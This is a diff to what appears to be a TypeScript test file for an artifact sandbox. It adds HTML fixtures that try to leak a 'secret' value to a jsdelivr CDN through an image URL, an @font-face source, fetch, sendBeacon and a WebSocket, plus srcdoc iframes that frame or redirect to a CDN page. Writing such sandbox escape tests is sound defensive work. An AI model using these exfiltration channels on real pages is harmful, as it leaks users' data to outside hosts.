@@ -130,8 +130,9 @@ const NESTED: Record<string, string> = {
   )}`,
   'a srcdoc child refreshing to the CDN': `<iframe srcdoc="<meta http-equiv=&quot;refresh&quot; content=&quot;0;url=${CDN_PAGE}&quot;>"></iframe>`,
   'a srcdoc child framing the CDN': `<iframe srcdoc="<iframe src=&quot;${CDN_PAGE}&quot;></iframe>"></iframe>`,
-  'data in CDN addresses': `<img src="https://cdn.jsdelivr.net/npm/d@1/secret.png?d=secret">${later(
-    "fetch('https://cdn.jsdelivr.net/npm/d@1/fetch?d=secret').catch(function () {}); navigator.sendBeacon('https://cdn.jsdelivr.net/npm/d@1/beacon', 'secret');",
+  'data in CDN addresses': `<img src="https://cdn.jsdelivr.net/npm/d@1/secret.png?d=secret">
+<style>@font-face { font-family: f; src: url("https://cdn.jsdelivr.net/npm/d@1/font.woff2?d=secret"); } p { font-family: f; }</style>${later(
+    "fetch('https://cdn.jsdelivr.net/npm/d@1/fetch?d=secret').catch(function () {}); navigator.sendBeacon('https://cdn.jsdelivr.net/npm/d@1/beacon', 'secret'); try { new WebSocket('wss://cdn.jsdelivr.net/npm/d@1/socket?d=secret'); } catch (e) {}",
   )}`,
 };
 const artifact = (body: string) => `<!DOCTYPE html><html><head><meta charset="utf-8">
